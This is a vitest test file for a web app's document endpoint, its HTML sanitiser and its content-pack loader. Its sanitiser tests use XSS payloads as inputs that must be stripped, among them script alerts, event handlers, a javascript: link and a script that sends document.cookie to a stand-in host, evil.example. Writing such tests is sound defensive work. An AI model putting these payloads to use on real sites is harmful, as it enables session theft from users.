/*
 * Covers the document endpoint, the sanitiser behind it and the loader that reads documents from a
 * content pack. Expected text comes straight from the pack's files on disk, so the endpoint is
 * compared with its source and not with a copy kept here. One app serves the read-only cases;
 * tests that need a damaged pack copy it into that app's folder and edit the copy.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { readFileSync, rmSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { ContentPackError } from '../src/content/load.js';
import { DOCUMENT_FILES, loadDocuments, sanitizeDocument } from '../src/content/documents.js';
import { contentDir } from '../src/paths.js';
import { copyContentPack, logCollector, startApp, type TestApp } from './helpers.js';

let t: TestApp;
beforeAll(async () => {
  t = await startApp();
});
afterAll(() => t.close());

const documentAt = async (app: TestApp, label: string) => (await app.app.inject({ url: `/api/v1/document?label=${label}` })).json();
/**
 * Returns the raw file, untrimmed and unsanitised; callers trim it before comparing.
 */
const source = (name: keyof typeof DOCUMENT_FILES) => readFileSync(join(contentDir, DOCUMENT_FILES[name]), 'utf8');
/**
 * Drops tags and then all whitespace, so only visible characters count: `<p>待 补充</p>` becomes
 * `待补充`, length 3.
 */
const textOf = (html: string) => html.replace(/<[^>]*>/g, '').replace(/\s+/g, '');

describe('GET /api/v1/document', () => {
  // Two labels, `privacy_agreement` and `privacy`, lead to the same document, so label and
  // document name are separate columns.
  it.each([
    ['service_agreement', 'service_agreement', '甜橙屿'],
    ['privacy_agreement', 'privacy', '隐私'],
    ['privacy', 'privacy', '隐私'],
  ] as const)('label %s answers the document %s as HTML', async (label, name, word) => {
    const a = await documentAt(t, label);
    expect(a.code).toBe(200);
    // Equality with the trimmed source also shows that sanitising removed nothing from the shipped
    // document.
    expect(a.data).toBe(source(name).trim());
    expect(a.data).toMatch(/^<h3>/);
    expect(a.data).toContain(word);
  });

  it.each([['service_agreement'], ['privacy']] as const)('the pack document %s is plain markup, 1500 to 3000 characters of text', (name) => {
    expect(sanitizeDocument(source(name))).toBe(source(name).trim());
    // Spreading the string counts code points, so a character stored as a surrogate pair counts
    // once, where `.length` on the string would give 2.
    expect([...textOf(source(name))].length).toBeGreaterThanOrEqual(1500);
    expect([...textOf(source(name))].length).toBeLessThanOrEqual(3000);
  });

  // `constructor` is there because a bare property lookup on a plain object would find the
  // inherited member and not report the label as unknown.
  it.each([
    ['an unknown label', 'label=terms', { code: 404, message: '文档不存在' }],
    ['a label named like a built-in', 'label=constructor', { code: 404, message: '文档不存在' }],
    ['no label', '', { code: 400, message: '缺少参数 label' }],
  ])('answers %s with %j', async (_name, query, expected) => {
    expect((await t.app.inject({ url: `/api/v1/document?${query}` })).json()).toEqual(expected);
  });
});

describe('document sanitising', () => {
  // Scripts and styles vanish together with their content, while a refused attribute or link
  // target goes alone and leaves its element and text.
  it.each([
    ['a script', '<p>好</p><script>alert(1)</script>', '<p>好</p>'],
    ['an event attribute', '<p onclick="steal()">点我</p>', '<p>点我</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">链接</a>', '<a>链接</a>'],
    ['a picture with an onerror', '<p>图<img src="x" onerror="alert(1)"></p>', '<p>图</p>'],
    ['a style block', '<style>p{display:none}</style><p>字</p>', '<p>字</p>'],
    ['an iframe', '<iframe src="https://example.com"></iframe><p>字</p>', '<p>字</p>'],
    ['an https link, which stays', '<a href="https://example.com/a">链接</a>', '<a href="https://example.com/a">链接</a>'],
    ['a mailto link, which stays', '<a href="mailto:help@example.com">写信</a>', '<a href="mailto:help@example.com">写信</a>'],
  ])('handles %s', (_name, html, clean) => {
    expect(sanitizeDocument(html)).toBe(clean);
  });

  it('drops a script from a document of the pack and warns at start', async () => {
    const dir = copyContentPack(join(t.dir, 'with-script'));
    const file = join(dir, DOCUMENT_FILES.service_agreement);
    // The script is followed by a paragraph with a handler, so the checks below can tell removing
    // the bad parts from cutting off everything after them: the ending must come out as
    // `<p>结尾</p>`.
    writeFileSync(file, `${readFileSync(file, 'utf8')}<script>document.location='https://evil.example/'+document.cookie</script><p onmouseover="x()">结尾</p>`);
    const log = logCollector();
    const app = await startApp({ LOG_LEVEL: 'warn' }, { contentDir: dir, logDestination: log.stream });
    try {
      const html: string = (await documentAt(app, 'service_agreement')).data;
      expect(html).not.toMatch(/script|evil|onmouseover|cookie/);
      expect(html.endsWith('<p>结尾</p>')).toBe(true);
      expect(log.lines().join('\n')).toContain(`${DOCUMENT_FILES.service_agreement}: markup outside the allow-list was removed`);
    } finally {
      await app.close();
    }
  });

  // The second case leaves 7 characters of text, 4 in the heading and 3 in the paragraph. The
  // pattern accepts any number there, so it doesn't depend on how the loader counts.
  it.each([
    ['missing', (file: string) => rmSync(file), /documents\/privacy\.html: cannot be read/],
    ['nearly empty', (file: string) => writeFileSync(file, '<h3>隐私政策</h3><p>待补充</p>'), /documents\/privacy\.html: has \d+ characters of text; a document needs/],
  ])('refuses a pack whose privacy policy is %s', (_name, breakIt, message) => {
    // The random suffix gives each case its own folder under the shared `t.dir`, so one broken
    // copy can't affect the next.
    const dir = copyContentPack(join(t.dir, `broken-${Math.random()}`));
    breakIt(join(dir, DOCUMENT_FILES.privacy));
    // Loaded twice because one `toThrow` checks the error class and the other its message; the
    // file stays broken, so both calls fail alike.
    expect(() => loadDocuments(dir)).toThrow(ContentPackError);
    expect(() => loadDocuments(dir)).toThrow(message);
  });
});
